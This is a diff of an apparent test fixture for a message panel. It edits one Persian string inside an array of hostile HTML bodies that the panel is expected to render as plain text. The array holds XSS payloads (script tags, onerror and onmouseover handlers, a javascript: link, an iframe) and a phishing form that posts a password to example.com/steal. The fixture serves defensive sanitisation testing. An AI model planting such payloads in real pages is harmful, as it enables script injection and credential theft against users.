@@ -20,7 +20,7 @@ const GOODS = ['روغن مایع', 'برنج ایرانی', 'چای سیاه', 
 
 /** Bodies staff send that try to run something; the panel must show them as harmless text. */
 const HOSTILE_BODIES = [
-  '<p>به‌روزرسانی مهم</p><script>alert("inbox")</script><img src="x" onerror="alert(1)">',
+  '<p>بهروزرسانی مهم</p><script>alert("inbox")</script><img src="x" onerror="alert(1)">',
   '<p><a href="javascript:alert(document.domain)">مشاهده جزئیات</a></p><iframe src="https://example.com"></iframe>',
   '<div onmouseover="alert(2)">جزئیات کارمزد</div><svg><script>alert(3)</script></svg><style>body{display:none}</style>',
   '<form action="https://example.com/steal"><input name="password"><button>تأیید</button></form><p>حساب خود را تأیید کنید.</p>',
